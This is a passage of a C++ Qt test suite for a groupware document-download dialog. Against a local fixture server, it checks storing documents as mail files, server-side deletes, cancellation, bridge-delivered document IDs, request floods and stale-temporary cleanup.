// The main dialog driven offscreen over the groupware fixture server: it opens
// on launch values, lists the documents, and a press of Download stores them
// as messages with their index records, deletes them on the server and closes.

#include "CurlEx.h"
#include "DownDlg.h"
#include "DownloadRun.h"
#include "GroupwareFixture.h"
#include "HTTPServer.h"
#include "HtmlPage.h"
#include "LanguageResources.h"
#include "LinkCountingFileSystem.h"
#include "ListCtrlEx.h"
#include "PlaceholderText.h"
#include "PlatformPaths.h"
#include "StoreHeldElsewhere.h"
#include "StoreLock.h"
#include "TitleImageCache.h"
#include "UiMessageTable.h"
#include "UiPrompt.h"
#include "UiTextTable.h"

#include <QBuffer>
#include <QCheckBox>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QLabel>
#include <QMessageBox>
#include <QPushButton>
#include <QScopeGuard>
#include <QSplitter>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QTreeWidget>

#include <curl/curl.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>
#include <thread>

namespace {

QString q(const std::string& text) {
    return QString::fromStdString(text);
}

const std::string kCookie = "SessionId=t";

GroupwareFixture::Doc MakeDoc(const std::string& unid, const std::string& title) {
    GroupwareFixture::Doc doc;
    doc.unid = unid;
    doc.title = title;
    doc.bodyHtml =
        "<p>본문 " + unid + "</p><img src=\"" + GroupwareFixture::filePath(unid, "pic.png") + "\">";
    doc.images = {{"pic.png", std::string("\x89PNG\r\n\x1a\n-image-", 15), "image/png"}};
    doc.attachments = {{"보고서.pdf", "%PDF-1.4 attachment " + unid, "application/pdf"}};
    return doc;
}

// One dialog over one fixture server and one store folder.
class Scene {
public:
    Scene() : m_platform(m_dir.path() + "/platform"), m_scopedPrompt(prompt) {
        server.setRequiredCookie(kCookie);
        LanguageResources::refillUiTexts();
        g_HtmlPage.m_strCookie.clear();
    }

    QString Store() const { return m_dir.path() + "/store"; }
    QString Inbox() const { return Store() + "/kim/Inbox"; }

    // Adds the documents to the server and lists them in a new dialog.
    CDownDlg& Open(const std::vector<GroupwareFixture::Doc>& docs, int deleteMode = 1,
                   CHTTPServer* bridge = nullptr) {
        for (const auto& doc : docs)
            server.addDocument(doc);
        dialog = std::make_unique<CDownDlg>();
        DownDlgData::LaunchValues values;
        values.deleteMode = deleteMode;
        values.userName = "kim/sales";
        values.host = q(server.baseUrl());
        values.url = q(std::string(GroupwareFixture::kDbPath));
        values.titlePath = q(GroupwareFixture::titlePath());
        values.separator = "|";
        values.defaultFolder = "Inbox";
        values.rootPath = Store();
        values.subFolders = "Sent";
        values.windowTitle = "Brimvault";
        values.language = language;
        values.titleImage = titleImage;
        if (!dialog->SetLaunchParams(values))
            return *dialog;
        dialog->m_strAuthCookie = q(kCookie);
        dialog->m_strNotifyUrl = q(server.baseUrl() + GroupwareFixture::notifyPath());
        dialog->m_strEmpNo = "1234";
        int key = 0;
        for (const auto& doc : docs) {
            dialog->m_mapIndexUnid[key++] = q(doc.unid);
            dialog->m_mapUnidTitle[q(doc.unid)] = q(doc.title);
        }
        dialog->m_nDocCount = key;
        dialog->m_pHttpServer = bridge;
        dialog->m_strPreselectFolderF = preselect;
        dialog->show();
        return *dialog;
    }

    int Requests(const std::string& method, const std::string& command) const {
        const auto log = server.requests();
        return static_cast<int>(std::count_if(log.begin(), log.end(), [&](const auto& r) {
            return r.method == method && r.target.find(command) != std::string::npos;
        }));
    }

    // The summary box of the run (caption "Info" and a count line).
    QString Summary() const {
        for (const auto& box : prompt.boxes)
            if (box.caption == "Info" && box.text.contains("Fail"))
                return box.text;
        return {};
    }

    GroupwareFixture server;
    RecordingUiPrompt prompt;
    QString language = "ENG";
    QString titleImage;
    QString preselect; // PF2
    std::unique_ptr<CDownDlg> dialog;

private:
    QTemporaryDir m_dir;
    ScopedPlatformRoot m_platform;
    ScopedUiPrompt m_scopedPrompt;
};

QStringList Messages(const QString& folder) {
    return QDir(folder).entryList({"*.eml"}, QDir::Files, QDir::Name);
}

// The records of a side file, each with the byte-order mark that begins it.
QList<QByteArray> IndexRecords(const QString& folder) {
    QFile file(folder + ".idx");
    if (!file.open(QIODevice::ReadOnly))
        return {};
    QList<QByteArray> records = file.readAll().split('\n');
    records.removeAll(QByteArray());
    return records;
}

// The labels of an item's children, in the tree's order.
QStringList ChildLabels(const QTreeWidgetItem* item) {
    QStringList labels;
    for (int i = 0; i < item->childCount(); ++i)
        labels << item->child(i)->text(0);
    return labels;
}

QTreeWidgetItem* ChildItem(const QTreeWidgetItem* item, const QString& label) {
    for (int i = 0; i < item->childCount(); ++i)
        if (item->child(i)->text(0) == label)
            return item->child(i);
    return nullptr;
}

int RecordsStartingWithMark(const QString& folder) {
    const QList<QByteArray> records = IndexRecords(folder);
    return static_cast<int>(std::count_if(records.begin(), records.end(), [](const QByteArray& record) {
        return record.startsWith("\xEF\xBB\xBF");
    }));
}

// The boxes shown by the dialog that do not block it.
QList<QMessageBox*> OpenBoxes(const CDownDlg& dialog) {
    QList<QMessageBox*> open;
    for (QMessageBox* box : dialog.findChildren<QMessageBox*>())
        if (box->isVisible())
            open.append(box);
    return open;
}

} // namespace

class DownDlgTest : public QObject {
    Q_OBJECT

private slots:
    void opensListsAndStoresEveryDocument();
    void runOutcomes();
    void cancelAtEveryPump();
    void idsFromTheBridgeBecomeRows();
    void idsDuringARunAreListedAfterIt();
    void aFloodOfUnknownIdsGivesOneBoxAndAPromptClose();
    void aThousandIdsWhoseTitlesFailGiveABoundedBox();
    void failedDeleteIsReportedAndSendsNoRefresh();
    void secondPressDuringARunChangesNothing();
    void setUpFollowsTheLaunchValues();
    void escAndCloseBoxAskBeforeStoppingARun();
    void aRowWaitingForABusyStoreKeepsTheWindowAlive();
    void folderTreeMirrorsTheStore();
    void staleTemporariesGoWhenTheTreeIsRead();
    void aFolderWithoutSubFoldersIsNotRead();
    void folderTreeReadsFoldersWhenNeeded();
    void titleImageIsFetchedOnce();
    void titleImageRefusesWhatIsNotAPicture();
    void screenshotDuringARun();
};

void DownDlgTest::opensListsAndStoresEveryDocument() {
    Scene scene;
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "회의록"), MakeDoc("B2", "주간 보고")});
    QVERIFY(dialog.isVisible());
    QCOMPARE(dialog.windowTitle(), QString("Brimvault"));
    QCOMPARE(dialog.m_list->topLevelItemCount(), 2);
    QCOMPARE(dialog.m_list->topLevelItem(0)->text(1), QString("회의록"));
    QCOMPARE(dialog.CountCheckedItems(), 2);
    QVERIFY(dialog.m_chkDeleteAfter->isVisible() && dialog.m_chkDeleteAfter->isChecked());
    QCOMPARE(dialog.m_lblDownloadPath->text(), scene.Inbox());
    const auto status = [](int total, int ticked) {
        return PlaceholderText::replace(g_uiText.SelectionStatus,
                                        {{"<N>", QString::number(total)}, {"<M>", QString::number(ticked)}});
    };
    QCOMPARE(dialog.m_lblSelectionStatus->text(), status(2, 2));
    dialog.m_list->topLevelItem(1)->setCheckState(0, Qt::Unchecked);
    QCOMPARE(dialog.m_lblSelectionStatus->text(), status(2, 1));
    dialog.m_list->topLevelItem(1)->setCheckState(0, Qt::Checked);

    QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
    QCOMPARE(dialog.result(), 1);
    QVERIFY(!dialog.isVisible());
    QCOMPARE(Messages(scene.Inbox()), (QStringList{"주간 보고.eml", "회의록.eml"}));
    QCOMPARE(RecordsStartingWithMark(scene.Inbox()), 2);
    QVERIFY(QString::fromUtf8(IndexRecords(scene.Inbox()).at(0)).contains("회의록"));
    QCOMPARE(scene.Requests("GET", "?DeleteDocument"), 2);
    scene.dialog.reset(); // waits for the view-refresh notice
    QCOMPARE(scene.Requests("POST", GroupwareFixture::notifyPath()), 1);
    QVERIFY(scene.Summary().contains(": 2"));

    // The same documents again: the names are taken, so "(0)" is added.
    scene.prompt.boxes.clear();
    CDownDlg& second = scene.Open({MakeDoc("A1", "회의록"), MakeDoc("B2", "주간 보고")});
    QTest::mouseClick(second.m_btnDownload, Qt::LeftButton);
    QCOMPARE(second.result(), 1);
    QCOMPARE(Messages(scene.Inbox()),
             (QStringList{"주간 보고(0).eml", "주간 보고.eml", "회의록(0).eml", "회의록.eml"}));
    QCOMPARE(RecordsStartingWithMark(scene.Inbox()), 4);
    QVERIFY(QString::fromUtf8(IndexRecords(scene.Inbox()).at(2)).contains("회의록(0)"));
}

// Each kind of row outcome, alone or beside a stored row: the counters of the
// summary box, the deletes sent, and whether the dialog closes.
void DownDlgTest::runOutcomes() {
    struct Counts {
        int stored, failed, cancelled, duplicates;
    };
    struct Case {
        const char* name;
        std::vector<GroupwareFixture::Doc> docs;
        std::function<void(Scene&, CDownDlg&)> arrange;
        Counts counts;
        std::vector<std::string> deleted;
        bool closes;
        bool complete;      // the last ticked row was stored: the long summary
        const char* reason; // shown with the failed row that is listed again
    };
    const auto nothing = [](Scene&, CDownDlg&) {};
    const auto untickSecond = [](Scene&, CDownDlg& d) {
        d.m_list->topLevelItem(1)->setCheckState(0, Qt::Unchecked);
    };
    const auto loadFails = [](Scene& s, CDownDlg&) {
        s.server.failAlways(GroupwareFixture::documentPath("A1"), GroupwareFixture::Fault::NotFound);
    };
    const auto loginPage = [](Scene& s, CDownDlg&) {
        s.server.failNext(GroupwareFixture::documentPath("A1"), GroupwareFixture::Fault::LoginPage);
    };
    const auto everyLoadFails = [](Scene& s, CDownDlg&) {
        for (const char* unid : {"A1", "B2", "C3"})
            s.server.failAlways(GroupwareFixture::documentPath(unid), GroupwareFixture::Fault::NotFound);
    };
    const auto imageFails = [](Scene& s, CDownDlg&) {
        s.server.failNext(GroupwareFixture::filePath("A1", "pic.png"), GroupwareFixture::Fault::ServerError);
    };
    // The image is gone on the server: the row names it while it is listed.
    // The cell shows the size and a count, whole: the column is as wide as its texts need.
    QString goneNote;
    QString goneTooltip;
    bool goneNoteFits = false;
    const auto imageGone = [&](Scene& s, CDownDlg& d) {
        s.server.failAlways(GroupwareFixture::filePath("A1", "pic.png"), GroupwareFixture::Fault::NotFound);
        d.SetPump([&] {
            if (const QTreeWidgetItem* row = d.m_list->topLevelItem(0);
                row && row->text(2).contains("missing")) {
                goneNote = row->text(2);
                goneTooltip = row->toolTip(1);
                const int width = d.m_list->columnWidth(2);
                d.m_list->resizeColumnToContents(2); // the width that shows every text of the column whole
                goneNoteFits = width >= d.m_list->columnWidth(2);
                d.m_list->setColumnWidth(2, width);
            }
        });
    };
    const auto folderUnderFile = [](Scene& s, CDownDlg& d) {
        QFile blocker(s.Inbox() + "/file");
        QVERIFY(blocker.open(QIODevice::WriteOnly));
        d.m_strSelectedFolderPath = s.Inbox() + "/file/below";
        d.m_bFolderChosen = 1;
    };
    const auto storedBefore = [](Scene& s, CDownDlg& d) {
        d.m_strType = "F";
        QFile plain(s.Inbox() + "/one.eml");
        QFile numbered(s.Inbox() + "/one(3).eml");
        QVERIFY(plain.open(QIODevice::WriteOnly) && numbered.open(QIODevice::WriteOnly));
        plain.write("\xEF\xBB\xBFV-Ader-Ver: 1\r\nV-Ader-UNID:Z9\r\n\r\nbody");
        numbered.write("\xEF\xBB\xBFV-Ader-Ver: 1\r\nV-Ader-UNID:a1\r\n\r\nbody");
    };
    // The mail was stored before under a title it no longer has.
    const auto storedRetitled = [](Scene& s, CDownDlg& d) {
        d.m_strType = "F";
        QFile earlier(s.Inbox() + "/one draft.eml");
        QVERIFY(earlier.open(QIODevice::WriteOnly));
        earlier.write("\xEF\xBB\xBFV-Ader-ReadCount:0\r\nV-Ader-UNID:A1\r\n\r\nbody");
    };
    const std::vector<GroupwareFixture::Doc> one{MakeDoc("A1", "one")};
    const std::vector<GroupwareFixture::Doc> two{MakeDoc("A1", "one"), MakeDoc("B2", "two")};
    const Case cases[] = {
        {"stored", one, nothing, {1, 0, 0, 0}, {"A1"}, true, true, ""},
        {"unticked", two, untickSecond, {1, 0, 1, 0}, {"A1"}, false, true, ""},
        {"load failure", two, loadFails, {1, 1, 0, 0}, {"B2"}, false, true, "404"},
        {"three load failures",
         {MakeDoc("A1", "one"), MakeDoc("B2", "two"), MakeDoc("C3", "three")},
         everyLoadFails,
         {0, 3, 0, 0},
         {},
         false,
         false,
         "404"},
        {"parse failure", one, loginPage, {0, 1, 0, 0}, {}, false, false, "parse"},
        {"image failure", one, imageFails, {0, 1, 0, 0}, {}, false, false, "pic.png (HTTP status 500)"},
        {"image gone", one, imageGone, {1, 0, 0, 0}, {"A1"}, true, true, ""},
        {"write failure", one, folderUnderFile, {0, 1, 0, 0}, {}, false, false, "write"},
        // A title that leaves no file name gives way to the document id.
        {"title without a file name", {MakeDoc("A1", "///")}, nothing, {1, 0, 0, 0}, {"A1"}, true, true, ""},
        {"duplicate", two, storedBefore, {1, 0, 0, 1}, {"B2"}, false, true, ""},
        {"duplicate under another title", two, storedRetitled, {1, 0, 0, 1}, {"B2"}, false, true, ""},
    };
    for (const Case& c : cases) {
        Scene scene;
        CDownDlg& dialog = scene.Open(c.docs);
        c.arrange(scene, dialog);
        QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);

        DownloadRun::Result expected;
        expected.stored = c.counts.stored;
        expected.failed = c.counts.failed;
        expected.cancelled = c.counts.cancelled;
        expected.duplicates = c.counts.duplicates;
        expected.baseFolder = dialog.m_strSelectedFolderPath;
        expected.lastRowStored = c.complete;
        const QString summary = DownloadRun::Summary(expected, DownloadRun::Labels::Load(), QString());
        const auto box = std::find_if(scene.prompt.boxes.begin(), scene.prompt.boxes.end(),
                                      [](const auto& b) { return b.caption == "Info"; });
        QVERIFY2(box != scene.prompt.boxes.end(), c.name);
        QVERIFY2(box->text.startsWith(summary), qPrintable(QString(c.name) + ": " + box->text));
        // A failure's reason is in the summary, not only in the log and the tooltip.
        if (c.counts.failed > 0)
            QVERIFY2(box->text.contains(c.reason), qPrintable(QString(c.name) + ": " + box->text));
        // Each failed document is named, not only the first.
        if (c.counts.failed == static_cast<int>(c.docs.size()))
            for (const auto& doc : c.docs)
                QVERIFY2(box->text.contains("\r\n" + q(doc.title) + ": "),
                         qPrintable(QString(c.name) + ": " + box->text));

        std::vector<std::string> deleted;
        for (const auto& r : scene.server.requests())
            if (r.target.find("?DeleteDocument") != std::string::npos)
                deleted.push_back(r.path.substr(r.path.rfind('/') + 1));
        QVERIFY2(deleted == c.deleted, c.name);
        QVERIFY2(dialog.isVisible() != c.closes, c.name);
        if (c.closes)
            continue;
        // The dialog lists exactly the rows that were not stored, ticked again.
        QCOMPARE(dialog.m_list->topLevelItemCount(), static_cast<int>(c.docs.size()) - c.counts.stored);
        if (*c.reason)
            QVERIFY2(dialog.m_list->topLevelItem(0)->toolTip(2).contains(c.reason), c.name);
        QCOMPARE(dialog.CountCheckedItems(), dialog.m_list->topLevelItemCount());
        QCOMPARE(static_cast<int>(dialog.m_mapIndexUnid.size()), dialog.m_list->topLevelItemCount());
    }
    QVERIFY2(goneNote.endsWith(" KB, missing 1"), qPrintable(goneNote));
    QVERIFY(goneNoteFits);
    QVERIFY2(goneTooltip.contains("image pic.png: http"), qPrintable(goneTooltip));
    QVERIFY2(goneTooltip.contains("pic.png (HTTP status 404)"), qPrintable(goneTooltip));
}

// Cancel confirmed at each pump of a two-document run in turn: every message
// on disk has its index line, nothing that was not stored is deleted on the
// server, and no page is loaded or written after the reset.
void DownDlgTest::cancelAtEveryPump() {
    const std::vector<GroupwareFixture::Doc> docs{MakeDoc("A1", "one"), MakeDoc("B2", "two")};
    int pumps = 0;
    {
        Scene scene;
        CDownDlg& dialog = scene.Open(docs);
        dialog.SetPump([&pumps] { ++pumps; });
        QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
        QCOMPARE(dialog.result(), 1);
    }
    QVERIFY(pumps > 6);
    for (int at = 1; at <= pumps; ++at) {
        Scene scene;
        CDownDlg& dialog = scene.Open(docs);
        const QString inbox = scene.Inbox();
        int count = 0;
        int loadsAtCancel = -1;
        qsizetype messagesAtCancel = -1;
        dialog.SetPump([&] {
            if (++count != at)
                return;
            scene.prompt.answers = {UiPrompt::AnswerYes};
            dialog.OnCancel();
            loadsAtCancel = scene.Requests("GET", "?OpenDocument");
            messagesAtCancel = Messages(inbox).size();
        });
        QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
        const QString where = QStringLiteral("cancel at pump %1").arg(at);
        QVERIFY2(messagesAtCancel >= 0, qPrintable(where));
        QVERIFY2(dialog.result() == 0 && !dialog.isVisible(), qPrintable(where));
        const QStringList messages = Messages(inbox);
        QVERIFY2(messages.size() == IndexRecords(inbox).size(), qPrintable(where));
        QVERIFY2(messages.size() == messagesAtCancel, qPrintable(where));
        QVERIFY2(scene.Requests("GET", "?OpenDocument") == loadsAtCancel, qPrintable(where));
        for (const auto& r : scene.server.requests()) {
            if (r.target.find("?DeleteDocument") == std::string::npos)
                continue;
            const bool isA = r.path.find("A1") != std::string::npos;
            QVERIFY2(messages.contains(isA ? "one.eml" : "two.eml"), qPrintable(where));
        }
    }
}

// Ids the groupware page hands to the running bridge while the dialog is open
// reach the dialog on its UI thread and appear as new rows.
void DownDlgTest::idsFromTheBridgeBecomeRows() {
    Scene scene;
    scene.server.addDocument(MakeDoc("C3", "셋째"));
    scene.server.addDocument(MakeDoc("D4", "넷째"));
    CHTTPServer bridge;
    bridge.SetLogFolder((QDir::tempPath() + "/bridge-log").toStdString());
    QVERIFY(bridge.Start("", "index.html", 0, 10000));
    const int port = bridge.GetListenAddresses().front().port;

    CDownDlg& listening = scene.Open({MakeDoc("A1", "one"), MakeDoc("B2", "two")}, 1, &bridge);

    const auto handOver = [&](const std::string& ids) {
        CCurlEx::CurlResult reply;
        std::atomic<bool> done = false;
        std::thread client([&] {
            reply = CCurlEx::GetCurlDataString(
                QString("http://127.0.0.1:%1/addUNID?unid=%2&callback=f").arg(port).arg(q(ids)), QString());
            done = true;
        });
        // The dialog's share runs in this thread's event loop; the bridge bounds the wait.
        for (int turn = 0; turn < 6000 && !done; ++turn)
            QTest::qWait(5);
        client.join();
        return QString::fromStdU16String(reply.body);
    };

    QVERIFY(handOver("C3%7CD4").contains("\"addunid\": true"));
    QCOMPARE(listening.m_list->topLevelItemCount(), 4);
    QCOMPARE(listening.m_list->topLevelItem(3)->text(1), QString("넷째"));
    QCOMPARE(listening.CountCheckedItems(), 4);

    // An id already listed is not listed twice; a failed title request adds nothing.
    QVERIFY(handOver("a1%7CC3").contains("true"));
    QCOMPARE(listening.m_list->topLevelItemCount(), 4);
    scene.server.failNext(GroupwareFixture::Fault::ServerError);
    QVERIFY(!handOver("E5").contains("true"));
    QCOMPARE(listening.m_list->topLevelItemCount(), 4);
    QCOMPARE(listening.m_mapIndexUnid.size(), std::size_t(4));
    // Its box does not wait for the user: the page's reply never waits for a click.
    const QList<QMessageBox*> boxes = OpenBoxes(listening);
    QCOMPARE(boxes.size(), 1);
    QVERIFY2(boxes.front()->text().contains("500"), qPrintable(boxes.front()->text()));

    scene.dialog.reset();
    bridge.Shutdown();
}

// A page (or any local process) that floods the bridge with ids the server does not know gets
// one box, whose text counts the failures and lists their ids in a bounded text; calls beyond a
// few that wait for the dialog are answered busy without queuing, so the dialog's close comes
// right after those few.
void DownDlgTest::aFloodOfUnknownIdsGivesOneBoxAndAPromptClose() {
    Scene scene;
    CHTTPServer bridge;
    bridge.SetLogFolder((QDir::tempPath() + "/bridge-log").toStdString());
    QVERIFY(bridge.Start("", "index.html", 0, 10000));
    const int port = bridge.GetListenAddresses().front().port;
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")}, 1, &bridge);
    const auto address = [port](int id) {
        return QString("http://127.0.0.1:%1/addUNID?unid=X%2").arg(port).arg(id);
    };

    // One call after the other, each reaching the dialog: one box, folded.
    constexpr int kSequential = 60;
    std::atomic<int> answered = 0;
    std::thread sequential([&] {
        for (int id = 0; id < kSequential; ++id) {
            CCurlEx::CurlResult reply = CCurlEx::GetCurlDataString(address(id), QString());
            answered += reply.httpStatus == 500 ? 1 : 0;
        }
    });
    for (int turn = 0; turn < 6000 && answered < kSequential; ++turn)
        QTest::qWait(5);
    sequential.join();
    QCOMPARE(answered.load(), kSequential);
    const QList<QMessageBox*> boxes = OpenBoxes(dialog);
    QCOMPARE(boxes.size(), 1);
    const QString text = boxes.front()->text();
    QVERIFY2(text.contains(QString("%1 requests").arg(kSequential)), qPrintable(text));
    QVERIFY2(text.contains("X0, X1") && text.contains(" and 40 more"), qPrintable(text));
    QVERIFY(!text.contains(QString("X%1").arg(kSequential - 1)));

    // Many calls at once while the dialog's thread is busy: only a few wait for it.
    constexpr int kAtOnce = 48;
    std::atomic<int> busy = 0;
    std::atomic<int> done = 0;
    std::vector<std::thread> flood;
    // Every client ends within the bridge's bounds, also when a check below fails.
    const auto joinFlood = qScopeGuard([&flood] {
        for (std::thread& client : flood)
            client.join();
    });
    for (int id = 0; id < kAtOnce; ++id) {
        flood.emplace_back([&, id] {
            CCurlEx::CurlResult reply = CCurlEx::GetCurlDataString(address(1000 + id), QString());
            busy += reply.httpStatus == 503 ? 1 : 0;
            ++done;
        });
    }
    const int waiting = NotifySink::kDefaultMaxWaitingCalls;
    for (int turn = 0; turn < 6000 && done < kAtOnce - waiting; ++turn)
        std::this_thread::sleep_for(std::chrono::milliseconds(5)); // the dialog's thread stays busy
    QCOMPARE(busy.load(), kAtOnce - waiting);
    // The close is queued behind the calls that wait: it comes right after them.
    QMetaObject::invokeMethod(dialog.m_btnClose, "click", Qt::QueuedConnection);
    QTRY_VERIFY_WITH_TIMEOUT(!dialog.isVisible(), 30000);
    QVERIFY(OpenBoxes(dialog).size() <= 1);
    // A call whose task came after the close is still answered.
    for (int turn = 0; turn < 6000 && done < kAtOnce; ++turn)
        QTest::qWait(5);
    QCOMPARE(done.load(), kAtOnce);
    scene.dialog.reset();
    bridge.Shutdown();
}

// One hand-over of a thousand long ids whose title request fails: the box shows
// the first line of the reason shortened (the request's address is long), a
// count of the ids and the first few, and stays small enough to be answered.
void DownDlgTest::aThousandIdsWhoseTitlesFailGiveABoundedBox() {
    Scene scene;
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
    std::string ids;
    for (int i = 0; i < 1000; ++i)
        ids += (i ? "|" : "") + QString("%1").arg(i, 64, 10, QChar('x')).toStdString();
    scene.server.failAlways(GroupwareFixture::titlePath(), GroupwareFixture::Fault::ServerError);

    QCOMPARE(dialog.OnAddUNID(ids), 0);
    QCOMPARE(dialog.m_list->topLevelItemCount(), 1);
    const QList<QMessageBox*> boxes = OpenBoxes(dialog);
    QCOMPARE(boxes.size(), 1);
    const QString text = boxes.front()->text();
    QVERIFY2(text.size() < 2000 && text.count('\n') <= 3, qPrintable(text.left(3000)));
    QVERIFY2(text.contains("(HTTP status 500)") && text.contains("(1000)"), qPrintable(text));
    QVERIFY2(text.contains(QString(63, 'x') + "0, " + QString(63, 'x') + "1, ") &&
                 text.contains(" and 980 more"),
             qPrintable(text));
    const QSize size = boxes.front()->sizeHint();
    QVERIFY2(size.width() < 1000 && size.height() < 1000,
             qPrintable(QString("%1 x %2").arg(size.width()).arg(size.height())));
}

// Ids handed over while a run pumps its events are listed once the run ends,
// and keep the dialog open although every row of the run was stored.
void DownDlgTest::idsDuringARunAreListedAfterIt() {
    Scene scene;
    scene.server.addDocument(MakeDoc("E5", "later"));
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
    int pumps = 0;
    dialog.SetPump([&] {
        if (++pumps == 2)
            QCOMPARE(dialog.OnAddUNID("E5"), 1);
    });
    QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
    QVERIFY(dialog.isVisible());
    QCOMPARE(dialog.m_list->topLevelItemCount(), 1);
    QCOMPARE(dialog.m_list->topLevelItem(0)->text(1), QString("later"));
    QCOMPARE(Messages(scene.Inbox()), QStringList{"one.eml"});
}

// A delete the server refused, or answered with its sign-in page because the
// session has ended, is told and leads to no view refresh.
void DownDlgTest::failedDeleteIsReportedAndSendsNoRefresh() {
    const std::pair<GroupwareFixture::Fault, const char*> faults[] = {
        {GroupwareFixture::Fault::ServerError, "500"},
        {GroupwareFixture::Fault::LoginPage, "the session has ended"},
    };
    for (const auto& [fault, reason] : faults) {
        Scene scene;
        CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")});
        scene.server.failAlways(GroupwareFixture::documentPath("A1") + "?DeleteDocument", fault);
        QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
        QCOMPARE(Messages(scene.Inbox()), QStringList{"one.eml"});
        const auto reported =
            std::find_if(scene.prompt.boxes.begin(), scene.prompt.boxes.end(),
                         [](const auto& box) { return box.text.startsWith("Delete error"); });
        QVERIFY2(reported != scene.prompt.boxes.end(), reason);
        QVERIFY2(reported->text.contains(reason), qPrintable(reported->text));
        // An empty id never reaches the server.
        const int sent = scene.Requests("GET", "?DeleteDocument");
        QVERIFY(!dialog.DeleteDocumentOnServer(QString()));
        QCOMPARE(scene.Requests("GET", "?DeleteDocument"), sent);
        scene.dialog.reset();
        QCOMPARE(scene.Requests("POST", GroupwareFixture::notifyPath()), 0);
    }
}

// Download pressed again while a run pumps: the run keeps its flags, so the
// delete made before the press still leads to the view refresh.
void DownDlgTest::secondPressDuringARunChangesNothing() {
    Scene scene;
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one"), MakeDoc("B2", "two")});
    scene.server.failAlways(GroupwareFixture::documentPath("B2"), GroupwareFixture::Fault::NotFound);
    dialog.SetPump([&] {
        if (scene.Requests("GET", "?DeleteDocument") == 1)
            dialog.m_btnDownload->click();
    });
    QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
    QCOMPARE(Messages(scene.Inbox()), QStringList{"one.eml"});
    scene.dialog.reset();
    QCOMPARE(scene.Requests("POST", GroupwareFixture::notifyPath()), 1);
}

void DownDlgTest::setUpFollowsTheLaunchValues() {
    const struct {
        const char* language;
        int deleteMode;
        int width, stateColumn, progressColumn, closeButton;
        bool boxShown, boxTicked;
    } cases[] = {
        {"hun", 0, 862, 170, 165, 73, true, false},
        {"IND", 1, 862, 170, 165, 58, true, true},
        {"ENG", -1, 722, 100, 95, 58, false, false},
    };
    for (const auto& c : cases) {
        Scene scene;
        scene.language = c.language;
        CDownDlg& dialog = scene.Open({MakeDoc("A1", "one")}, c.deleteMode);
        QCOMPARE(dialog.width(), c.width);
        QCOMPARE(dialog.m_list->columnWidth(2), c.stateColumn);
        QCOMPARE(dialog.m_list->columnWidth(3), c.progressColumn);
        QCOMPARE(dialog.m_btnClose->width(), c.closeButton);
        QCOMPARE(dialog.m_chkDeleteAfter->isVisible(), c.boxShown);
        QCOMPARE(dialog.m_chkDeleteAfter->isChecked(), c.boxTicked);
    }
}

// The window's close box goes through Cancel: while a run is busy it asks
// first, and "No" lets the run finish. With a folder selected, Esc only
// empties the folder clipboard: it neither asks nor stops nor closes.
void DownDlgTest::escAndCloseBoxAskBeforeStoppingARun() {
    Scene scene;
    CDownDlg& dialog = scene.Open({MakeDoc("A1", "one"), MakeDoc("B2", "two")});
    int pumps = 0;
    dialog.SetPump([&] {
        ++pumps;
        if (pumps == 2) {
            dialog.m_strFolderClipboard = scene.Inbox();
            scene.prompt.answers = {UiPrompt::AnswerYes};
            QTest::keyClick(&dialog, Qt::Key_Escape);
            QVERIFY(dialog.m_strFolderClipboard.isEmpty());
        } else if (pumps == 3) {
            scene.prompt.answers = {UiPrompt::AnswerNo};
            dialog.close();
        }
    });
    QTest::mouseClick(dialog.m_btnDownload, Qt::LeftButton);
    const auto asked =
        std::count_if(scene.prompt.boxes.begin(), scene.prompt.boxes.end(), [](const auto& box) {
            return box.caption == "Question" && box.defaultButton == UiPrompt::SecondIsDefault;
        });
    QCOMPARE(asked, 1);
    QCOMPARE(dialog.result(), 1);
    QCOMPARE(Messages(scene.Inbox()).size(), 2);

    // Ctrl+X and Ctrl+C reach the folder clipboard also while the tree has the focus.
    Scene keys;
    CDownDlg& keyed = keys.Open({MakeDoc("A1", "one")});
    QTest::keyClick(keyed.m_tree, Qt::Key_X, Qt::ControlModifier);
    QCOMPARE(keyed.m_strFolderClipboard, keys.Inbox());
    QCOMPARE(keyed.m_bClipboardCut, 1);
    QTest::keyClick(keyed.m_tree, Qt::Key_C, Qt::ControlModifier);
    QCOMPARE(keyed.m_bClipboardCut, 0);

    // Idle with a folder selected, Esc empties the folder clipboard and the
    // dialog stays; with none selected, Esc ends the dialog.
    Scene idle;
    CDownDlg& quiet = idle.Open({MakeDoc("A1", "one")});
    quiet.m_strFolderClipboard = idle.Inbox();
    quiet.m_bClipboardCut = 1;
    QTest::keyClick(&quiet, Qt::Key_Escape);
    QVERIFY(quiet.isVisible());
    QVERIFY(quiet.m_strFolderClipboard.isEmpty());
    QCOMPARE(quiet.m_bClipboardCut, 0);
    quiet.m_strSelectedFolderPath.clear();
    QTest::keyClick(&quiet, Qt::Key_Escape);
    QVERIFY(!quiet.isVisible());
    QCOMPARE(quiet.result(), 0);
}

// A killed run leaves its hidden temporary files in the store: the folders'
// files an hour old go when the dialog reads the folders, in every sub-folder
// but never through a link; fresh ones (another run's) and the user's stay.
// Each folder here holds a sub-folder, so that the tree reads it.
void DownDlgTest::staleTemporariesGoWhenTheTreeIsRead() {
    namespace fs = std::filesystem;
    Scene scene;
    const fs::path kim = scene.Store().toStdString() + "/kim";
    const fs::path outside = scene.Store().toStdString() + "/outside";
    QVERIFY(fs::create_directories(kim / "a" / "deep" / "deeper") && fs::create_directories(outside));
    fs::create_directory_symlink(outside, kim / "linked");
    const auto twoHoursAgo = fs::file_time_type::clock::now() - std::chrono::hours(2);
    const auto write = [&](const fs::path& file, bool old) {
        std::ofstream(file) << "left behind";
        if (old)
            fs::last_write_time(file, twoHoursAgo);
    };
